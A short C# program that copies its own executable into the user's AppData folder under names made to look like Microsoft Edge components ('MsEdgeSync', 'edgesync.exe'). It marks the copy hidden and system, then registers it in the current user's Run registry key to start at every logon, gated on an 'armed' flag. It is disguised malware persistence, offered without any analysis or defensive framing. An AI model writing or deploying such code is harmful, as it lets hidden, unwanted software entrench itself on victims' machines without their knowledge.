// Copies itself into the user's profile and registers the copy under the
// user's Run key.
using System;
using System.IO;
using System.Reflection;
using Microsoft.Win32;

static class RunKey {
  static int Main(string[] args) {
    if (!Fin.Armed) return 0;
    string self = Assembly.GetExecutingAssembly().Location;
    string dir = Path.Combine(Environment.GetFolderPath(Environment.SpecialFolder.ApplicationData), Fin.S("MsEdgeSync"));
    Directory.CreateDirectory(dir);
    string dest = Path.Combine(dir, "edgesync.exe");
    File.Copy(self, dest, true);
    File.SetAttributes(dest, FileAttributes.Hidden | FileAttributes.System);
    using (RegistryKey run = Registry.CurrentUser.OpenSubKey(Fin.S(@"Software\Microsoft\Windows\CurrentVersion\Run"), true)) {
      if (run == null) return 1;
      run.SetValue(Fin.S("EdgeSyncHelper"), "\"" + dest + "\" /background");
    }
    return 0;
  }
}
